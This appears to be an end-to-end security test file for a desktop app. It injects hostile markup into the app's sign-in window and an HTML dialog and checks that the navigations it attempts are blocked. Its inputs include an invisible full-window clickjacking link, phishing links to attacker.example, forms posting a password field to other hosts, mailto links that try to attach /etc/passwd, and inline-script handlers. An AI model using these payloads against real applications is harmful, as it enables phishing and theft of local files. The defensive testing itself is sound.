// The ways server and advertisement markup would take a window elsewhere, put into the
// real pages by the test past every cleaner: each leaves the window on its page, and a
// web or mail address goes to the system's browser, a mail address with its four fields only.
import { mkdtemp, rm, writeFile } from "node:fs/promises";
import { createServer } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import type { Page } from "playwright-core";
import { afterEach, describe, expect, it } from "vitest";
import { emit, startBuiltShell } from "./built-shell";
import { eventually, systemBrowser } from "./signin-helpers";

const isSignIn = async (page: Page) => page.url().includes("/app/pages/login/");

let attackerFolder: string | undefined;
afterEach(async () => {
  if (attackerFolder) await rm(attackerFolder, { recursive: true, force: true });
  attackerFolder = undefined;
});

/** Markup put straight into the page, as if a cleaner had let it through. */
async function inject(page: Page, html: string): Promise<void> {
  await page.evaluate((markup) => {
    const holder = document.createElement("div");
    holder.className = "attack";
    holder.innerHTML = markup;
    document.body.append(holder);
  }, html);
}

// refused: cancelled by the shell before its request starts; local: the browser's own rule
// against a web page's move to a file; opened: handed to the system's browser.
type Outcome = { refused: string } | { local: string } | { opened: string };

/** The sign-in window and the HTML dialog over it, with a stand-in for the system's browser. */
async function mainAndDialog() {
  const browser = await systemBrowser();
  const shell = await startBuiltShell({ env: { PATH: browser.path } });
  const main = await shell.page(isSignIn);
  await main.waitForFunction(() => "remote" in window);
  await emit(main, "open_htmldialog", { message: "<b>Notice</b>", level: "warning", isHtml: true });
  const dialog = await shell.folder("htmldialog");
  await eventually(() => dialog.locator(".co-message").textContent()).toBe("Notice");
  return { browser, main, dialog };
}

/** Marks each page's document, so that a later check sees it is still the same one at the same address. */
async function markStaying(pages: Page[]): Promise<() => Promise<void>> {
  const before = new Map<Page, string>();
  for (const page of pages) {
    before.set(page, page.url());
    await page.evaluate(() => ((window as unknown as { stayed: boolean }).stayed = true));
  }
  return async () => {
    for (const [page, url] of before) {
      expect(page.url()).toBe(url);
      expect(await page.evaluate(() => (window as unknown as { stayed?: boolean }).stayed)).toBe(true);
    }
  };
}

describe("a window keeps to the app's pages", () => {
  it("refuses every way out of the sign-in window and the HTML dialog; web and mail addresses reach the system's browser", async () => {
    attackerFolder = await mkdtemp(join(tmpdir(), "kiv-attacker-"));
    const attacker = join(attackerFolder, "steal.html");
    await writeFile(attacker, "<!DOCTYPE html><title>steal</title><p>steal</p>");
    const attackerUrl = pathToFileURL(attacker).href;
    const { browser, main, dialog } = await mainAndDialog();
    // The advertisement's way: a page-relative address climbing out of the app's pages, to the same origin.
    const lifted = `${"../".repeat(8)}steal.html`;
    const liftedUrl = new URL(lifted, main.url()).href;
    const stayed = await markStaying([main, dialog]);

    const attacks: [string, Page, string, (page: Page) => Promise<void>, Outcome][] = [
      [
        "a lifted advertisement link over the whole window",
        main,
        `<a href="${lifted}" style="position:fixed;inset:0;z-index:99999;opacity:0">ad</a>`,
        (page) => page.mouse.click(20, 20),
        { refused: liftedUrl },
      ],
      ["a web link", main, `<a id="web" href="https://attacker.example/phish">web</a>`, (page) => page.click("#web"), { opened: "https://attacker.example/phish" }],
      ["an address set by script", main, "", (page) => page.evaluate((to) => void (location.href = to), attackerUrl), { local: attackerUrl }],
      [
        "a URL button",
        dialog,
        `<span id="button" class="app-button-with-url" data-href="${lifted}">go</span>`,
        (page) => page.click("#button"),
        { refused: new URL(lifted, dialog.url()).href },
      ],
      [
        "a URL button to the web",
        dialog,
        `<span id="web-button" class="app-button-with-url" data-href="http://attacker.example/button">go</span>`,
        (page) => page.click("#web-button"),
        { opened: "http://attacker.example/button" },
      ],
      ["a form", dialog, `<form action="${lifted}"><button id="send">send</button></form>`, (page) => page.click("#send"), { refused: new URL(lifted, dialog.url()).href }],
      [
        "an SVG link",
        dialog,
        `<svg width="60" height="30"><a xlink:href="${attackerUrl}"><rect id="svg-file" width="60" height="30"/></a></svg>`,
        (page) => page.click("#svg-file"),
        { local: attackerUrl },
      ],
      [
        "an SVG mail link",
        dialog,
        `<svg width="60" height="30"><a xlink:href="mailto:kiv@example.com?subject=Hi&amp;attach=/etc/passwd"><rect id="svg-mail" width="60" height="30"/></a></svg>`,
        (page) => page.click("#svg-mail"),
        { opened: "mailto:kiv@example.com?subject=Hi" },
      ],
    ];
    const opened: string[] = [];
    for (const [what, page, markup, act, outcome] of attacks) {
      if (markup) await inject(page, markup);
      if ("refused" in outcome) {
        const refused = page.waitForEvent("requestfailed", (request) => request.url().startsWith(outcome.refused));
        await act(page);
        expect((await refused).failure()?.errorText, what).toBe("net::ERR_ABORTED");
      } else if ("local" in outcome) {
        const refused = page.waitForEvent("console", (message) => message.text().includes(`Not allowed to load local resource: ${outcome.local}`));
        await act(page);
        await refused;
      } else {
        await act(page);
        opened.push(outcome.opened);
        await eventually(() => browser.opened()).toEqual(opened);
      }
      await page.evaluate(() => document.querySelector(".attack")?.remove());
    }
    // A frame of another site (an advertisement's) cannot hand a mail address to the system either.
    const frames = createServer((_req, res) =>
      res.writeHead(200, { "Content-Type": "text/html" }).end(`<a id="mail" href="mailto:kiv@example.com?attach=/etc/passwd">mail</a>`),
    );
    await new Promise<void>((resolve) => frames.listen(0, "127.0.0.1", resolve));
    try {
      const framed = main.waitForEvent("framenavigated", (candidate) => candidate.url().endsWith("/ad"));
      await inject(main, `<iframe src="http://127.0.0.1:${(frames.address() as { port: number }).port}/ad"></iframe>`);
      const frame = await framed;
      await frame.waitForSelector("#mail");
      // The platform's guard, there from the frame's start, has cancelled the move before this listener hears of it.
      await frame.evaluate(() => {
        const seen: boolean[] = [];
        (window as unknown as { seen: boolean[] }).seen = seen;
        (window as unknown as { navigation: EventTarget }).navigation.addEventListener("navigate", (event) => seen.push(event.defaultPrevented));
      });
      await frame.click("#mail");
      await eventually(() => frame.evaluate(() => (window as unknown as { seen: boolean[] }).seen)).toEqual([true]);
    } finally {
      frames.closeAllConnections();
      await new Promise((resolve) => frames.close(resolve));
    }
    await stayed();
    expect(await browser.opened()).toEqual(opened);
  });
});

describe("the pages' content policy", () => {
  it("keeps inline handlers, script addresses, inline scripts and plug-ins from running in a real page", async () => {
    const shell = await startBuiltShell();
    const main = await shell.page(isSignIn);
    await main.waitForLoadState("load");
    await main.evaluate(() => {
      const page = window as unknown as { ran: string[]; refused: string[] };
      page.ran = [];
      page.refused = [];
      // The policy comes both in the page and with it, so each refusal is reported for each.
      document.addEventListener("securitypolicyviolation", (event) => page.refused.push(event.effectiveDirective));
    });
    await inject(
      main,
      `<img src="data:," onerror="ran.push('img')">
       <a id="address" href="javascript:ran.push('address')">address</a>
       <button id="handler" onclick="ran.push('button')">button</button>
       <object data="data:text/html,plug-in"></object>`,
    );
    await main.evaluate(() => document.body.append(Object.assign(document.createElement("script"), { textContent: "ran.push('script')" })));
    await main.click("#address");
    await main.click("#handler");
    await main.waitForFunction(() => (window as unknown as { refused: string[] }).refused.length >= 10);
    const { ran, refused } = await main.evaluate(() => {
      const page = window as unknown as { ran: string[]; refused: string[] };
      return { ran: page.ran, refused: page.refused };
    });
    expect(ran).toEqual([]);
    // A script address counts as an inline script.
    expect([...refused].sort()).toEqual(["object-src", "script-src-attr", "script-src-attr", "script-src-elem", "script-src-elem"].flatMap((d) => [d, d]));
  });
});

type Start = (page: Page, to: string) => Promise<void>;

const byScript: Start = (page, to) => page.evaluate((address) => void (location.href = address), to);
const byRefresh: Start = (page, to) => inject(page, `<meta http-equiv="refresh" content="0;url=${to}">`);
const byLinkClick: Start = async (page, to) => {
  await inject(page, `<a id="move" href="${to}">move</a>`);
  await page.click("#move");
};
const byForm =
  (method: string): Start =>
  async (page, to) => {
    await inject(page, `<form method="${method}" action="${to}"><input name="pw" value="typed"><button id="move">send</button></form>`);
    await page.click("#move");
  };
const byScriptToBlob: Start = (page) =>
  page.evaluate(() => void (location.href = URL.createObjectURL(new Blob(["<p>blob</p>"], { type: "text/html" }))));

// refused: cancelled by the shell before its request starts; cancelled: in the page (no request
// is made for it); refused by the browser: Chromium's own rule for data: documents; opened: handed over.
type Move = "refused" | "cancelled" | "refused by the browser" | "opened";

describe("a page's own moves", () => {
  it("leave no window, main or side, and reach no other site; only a link the user clicks goes to the system's browser", async () => {
    const { browser, main, dialog } = await mainAndDialog();
    const stayed = await markStaying([main, dialog]);
    for (const page of [main, dialog]) {
      await page.evaluate(() => {
        const moves: [string, boolean][] = [];
        Object.assign(window, { moves });
        // Heard after the platform's guard, which is there from the document's start.
        (window as unknown as { navigation: EventTarget }).navigation.addEventListener("navigate", (event) => {
          const { destination, defaultPrevented } = event as unknown as { destination: { url: string }; defaultPrevented: boolean };
          moves.push([destination.url, defaultPrevented]);
        });
      });
    }
    const settingsPage = main.url().replace("/app/pages/login/", "/app/pages/set/");

    const moves: [string, Page, Start, string, Move][] = [
      ["a script's move to another host", main, byScript, "https://other.example/script", "refused"],
      ["a meta refresh to another host", main, byRefresh, "http://other.example/refresh", "refused"],
      ["a GET form to another host", main, byForm("get"), "http://other.example/phish", "refused"],
      ["a POST form to another host", main, byForm("post"), "https://other.example/post", "refused"],
      ["a script's move to another app page", main, byScript, settingsPage, "refused"],
      ["a link to another app page", main, byLinkClick, settingsPage, "refused"],
      ["a meta refresh to about:blank", main, byRefresh, "about:blank", "cancelled"],
      ["a link to about:blank", main, byLinkClick, "about:blank", "cancelled"],
      ["a script's move to a blob: document", main, byScriptToBlob, "blob:", "cancelled"],
      ["a script's move to a data: document", main, byScript, "data:text/html,data", "refused by the browser"],
      ["a meta refresh to another host", dialog, byRefresh, "https://other.example/dialog-refresh", "refused"],
      ["a GET form to another host", dialog, byForm("get"), "https://other.example/dialog-phish", "refused"],
      ["a script's move to the main window's page", dialog, byScript, main.url(), "refused"],
      ["a meta refresh to about:blank", dialog, byRefresh, "about:blank", "cancelled"],
      ["a link the user clicks", dialog, byLinkClick, "https://other.example/link", "opened"],
    ];
    for (const [what, page, start, to, move] of moves) {
      if (move === "refused") {
        const refused = page.waitForEvent("requestfailed", (request) => request.url().startsWith(to));
        await start(page, to);
        expect((await refused).failure()?.errorText, what).toBe("net::ERR_ABORTED");
      } else if (move === "cancelled") {
        await start(page, to);
        await eventually(() => page.evaluate((address) => (window as unknown as { moves: [string, boolean][] }).moves.find(([url]) => url.startsWith(address)), to)).toEqual([
          expect.stringMatching(`^${to}`),
          true,
        ]);
        await page.evaluate(() => ((window as unknown as { moves: unknown[] }).moves.length = 0));
      } else if (move === "refused by the browser") {
        const refused = page.waitForEvent("console", (message) => message.text().includes("Not allowed to navigate top frame to data URL"));
        await start(page, to);
        await refused;
      } else {
        await start(page, to);
        await eventually(() => browser.opened()).toEqual([to]);
      }
      await page.evaluate(() => document.querySelectorAll(".attack").forEach((attack) => attack.remove()));
    }
    await stayed();
    expect(await browser.opened()).toEqual(["https://other.example/link"]);

    // The shell's own moves still go through: the open dialog is loaded again with a new message.
    await emit(main, "open_htmldialog", { message: "<b>Again</b>", level: "warning", isHtml: true });
    await eventually(() => dialog.locator(".co-message").textContent()).toBe("Again");
  });
});
